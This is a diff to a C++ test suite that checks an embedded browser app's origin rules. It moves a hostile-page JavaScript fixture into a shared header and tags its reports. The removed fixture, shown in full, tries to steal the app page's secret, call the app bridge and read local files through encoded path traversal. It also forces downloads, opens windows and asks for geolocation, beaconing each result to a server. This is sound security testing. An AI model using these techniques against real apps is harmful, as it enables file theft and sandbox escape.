@@ -14,6 +14,7 @@
 #include "browser/AppArchive.h"
 #include "browser/BrowserForm.h"
 #include "browser/BrowserFormTests.h"
+#include "browser/HostilePage.h"
 #include "browser/SiteServer.h"
 #include "browser/TestArchive.h"
 #include "platform/webview/QtWebView.h"
@@ -31,72 +32,6 @@ using namespace Lumetra::Platform;
 using namespace Lumetra::Tests;
 
 namespace {
-
-// What a hostile document tries, each result reported to its own server. `top` is the app's
-// page for a frame and the document itself at the top.
-const char HostileScript[] = R"JS(
-(function () {
-  var site = "%1", secret = "%2", pending = 0;
-  function report(what, result) {
-    new Image().src = site + "/report?" + encodeURIComponent(what) + "=" + encodeURIComponent(result);
-  }
-  function read(what, address) {
-    pending++;
-    var done = function (result) { report(what, result); pending--; };
-    var x = new XMLHttpRequest();
-    try { x.open("GET", address); } catch (e) { done("blocked"); return; }
-    x.onload = function () {
-      done(x.status == 200 && x.responseText.indexOf("SECRET") >= 0 ? "read" : "blocked");
-    };
-    x.onerror = function () { done("blocked"); };
-    x.send();
-  }
-  function download(what, address) {
-    var a = document.createElement("a");
-    a.href = address; a.download = what + ".bin";
-    document.body.appendChild(a); a.click();
-  }
-  // The app page's script and contents.
-  try { report("page", String(top.appSecret)); } catch (e) { report("page", "blocked"); }
-  // The bridge: asked directly, and through the page's messaging.
-  try {
-    top.kvo.hello().then(function (v) { report("bridge", "answered " + v); });
-    top.kvo.app.close();
-    report("asked", "yes");
-  } catch (e) { report("bridge", "blocked"); }
-  // Local files, in every spelling.
-  read("archive", "kvo-app://app/secret.txt");
-  read("file", "file://" + secret);
-  read("absolute", "kvo-app://app" + secret);
-  read("local", "kvo-app://local" + secret);
-  read("climbing", "kvo-app://app/..%2f..%2f..%2f..%2f..%2f..%2f..%2f..%2f..%2f.." + secret);
-  read("dots", "kvo-app://app/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e" + secret);
-  // The app's windows.
-  window.open("kvo-app://app/index.html");
-  window.open("file:///index.html");
-  window.open("file://" + secret);
-  // The download folder.
-  download("own", "%3");
-  download("data", "data:application/octet-stream,hostile");
-  download("blob", URL.createObjectURL(new Blob(["hostile"])));
-  // A permission.
-  pending++;
-  navigator.geolocation.getCurrentPosition(
-      function () { report("geolocation", "granted"); pending--; },
-      function (e) { report("geolocation", e.code == 1 ? "denied" : "granted"); pending--; });
-  (function finish() {
-    if (pending > 0) { setTimeout(finish, 100); return; }
-    setTimeout(function () { report("done", "yes"); }, 2000);
-  })();
-})();
-)JS";
-
-QByteArray HostilePage(const QString& Site, const QString& Secret, const QString& OwnFile) {
-  return ("<!DOCTYPE html><html><head><title>Hostile</title></head><body><script>" +
-          QString::fromLatin1(HostileScript).arg(Site, Secret, OwnFile) +
-          "</script></body></html>")
-      .toUtf8();
-}
 
 // The app's start page: it keeps a secret of its own, and says by its title that the bridge
 // answered it.
@@ -128,10 +63,10 @@ class OriginRuleTest : public ::testing::Test {
     FOutsidePage = root + QStringLiteral("outside/page.html");
     ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("outside")));
     WriteFileBytes(FOutsidePage,
-                   HostilePage(FSite.Origin(), FSecret, QStringLiteral("page.html")));
+                   HostilePage(FSite.Origin(), FSecret, QStringLiteral("page.html"), Tag));
 
     FSite.Add(QStringLiteral("/hostile.html"),
-              HostilePage(FSite.Origin(), FSecret, QStringLiteral("/file.bin")));
+              HostilePage(FSite.Origin(), FSecret, QStringLiteral("/file.bin"), Tag));
     FSite.Add(QStringLiteral("/file.bin"), "hostile", "application/octet-stream");
 
     ASSERT_EQ(FArchive.Open(MakeArchive({
@@ -193,15 +128,7 @@ class OriginRuleTest : public ::testing::Test {
 
   // Waits for the hostile document's last report and checks what it could do.
   void ExpectNothingReached() {
-    ASSERT_TRUE(WaitUntil([&] { return !FSite.Report(QStringLiteral("done")).isEmpty(); }, 60000))
-        << FSite.Reports().join(QLatin1Char(' ')).toStdString();
-    const QStringList reports = FSite.Reports();
-    SCOPED_TRACE(reports.join(QLatin1Char(' ')).toStdString());
-    for (const char* what : {"archive", "file", "absolute", "local", "climbing", "dots"})
-      EXPECT_EQ(FSite.Report(QLatin1String(what)), QStringLiteral("blocked")) << what;
-    EXPECT_EQ(FSite.Report(QStringLiteral("geolocation")), QStringLiteral("denied"));
-    EXPECT_FALSE(FSite.Report(QStringLiteral("page")).contains(QLatin1String("SECRET")));
-    EXPECT_FALSE(FSite.Report(QStringLiteral("bridge")).startsWith(QLatin1String("answered")));
+    ExpectHostileReachedNothing(FSite, Tag);
     EXPECT_EQ(FCloseRequests, 0);
     EXPECT_TRUE(FShell.Programs.isEmpty()) << FShell.ProgramArguments.value(0).join(' ').toStdString();
     EXPECT_TRUE(View().PopupWindows().isEmpty());
@@ -209,7 +136,11 @@ class OriginRuleTest : public ::testing::Test {
         QDir(FDownloads).entryList(QDir::Files | QDir::NoDotAndDotDot);
     EXPECT_TRUE(saved.isEmpty()) << saved.join(QLatin1Char(' ')).toStdString();
   }
+  QString Report(const char* What) const {
+    return FSite.Report(Tag + QLatin1Char('.') + QLatin1String(What));
+  }
 
+  const QString Tag = QStringLiteral("hostile");
   TRecordingShell FShell;
   TRecordingDialogs FDialogs;
   TTestLoader FLoader;
@@ -230,8 +161,8 @@ TEST_F(OriginRuleTest, AFrameOfAnotherOriginReachesNothingOfTheApps) {
   ASSERT_TRUE(FPage->Open(QStringLiteral("file:///framed.html")));
   EXPECT_TRUE(WaitUntil([&] { return FForm->DocumentTitle() == QStringLiteral("App 2026.10"); }));
   ExpectNothingReached();
-  EXPECT_EQ(FSite.Report(QStringLiteral("page")), QStringLiteral("blocked"));
-  EXPECT_EQ(FSite.Report(QStringLiteral("bridge")), QStringLiteral("blocked"));
+  EXPECT_EQ(Report("page"), QStringLiteral("blocked"));
+  EXPECT_EQ(Report("bridge"), QStringLiteral("blocked"));
   // The app's page itself keeps its bridge.
   EXPECT_EQ(FForm->DocumentTitle(), QStringLiteral("App 2026.10"));
 }
@@ -244,7 +175,7 @@ TEST_F(OriginRuleTest, APageOfAnotherOriginAtTheTopReachesNothingAndCannotComeBa
                       .arg(FSite.Address(QStringLiteral("/hostile.html"))));
   ExpectNothingReached();
   // Its calls were posted (the page script is in every document) and never answered.
-  EXPECT_EQ(FSite.Report(QStringLiteral("asked")), QStringLiteral("yes"));
+  EXPECT_EQ(Report("asked"), QStringLiteral("yes"));
   const int replies = FReplies;
   // It cannot take the app's origin back by navigating to the app's pages.
   for (const QString& address :
@@ -266,7 +197,7 @@ TEST_F(OriginRuleTest, ALocalFileFromOutsideTheAppReachesNothing) {
   ExpectNothingReached();
   EXPECT_EQ(EngineAddress(), QStringLiteral("kvo-app://local") + FOutsidePage);
   EXPECT_EQ(FForm->Browser()->Address(), QStringLiteral("file://") + FOutsidePage);
-  EXPECT_EQ(FSite.Report(QStringLiteral("asked")), QStringLiteral("yes"));
+  EXPECT_EQ(Report("asked"), QStringLiteral("yes"));
   // A notification permission is not given to it either.
   FPage->Evaluate(QStringLiteral(
       "Notification.requestPermission().then(function (p) { window.permission = p; }); 0"));
@@ -311,7 +242,7 @@ TEST_F(OriginRuleTest, APageHoldingAFrameOfAnotherOriginSavesNoDataDownload) {
   // A data: address names no document; while a frame of another origin is in the page, its
   // download could be the frame's.
   ASSERT_TRUE(FPage->Open(QStringLiteral("file:///framed.html")));
-  ASSERT_TRUE(WaitUntil([&] { return !FSite.Report(QStringLiteral("done")).isEmpty(); }, 60000));
+  ASSERT_TRUE(WaitUntil([&] { return !Report("done").isEmpty(); }, 60000));
   FPage->Evaluate(QStringLiteral(
       "var a = document.createElement('a'); a.href = 'data:text/plain,x'; a.download = 'x.txt';"
       "document.body.appendChild(a); a.click(); 0"));
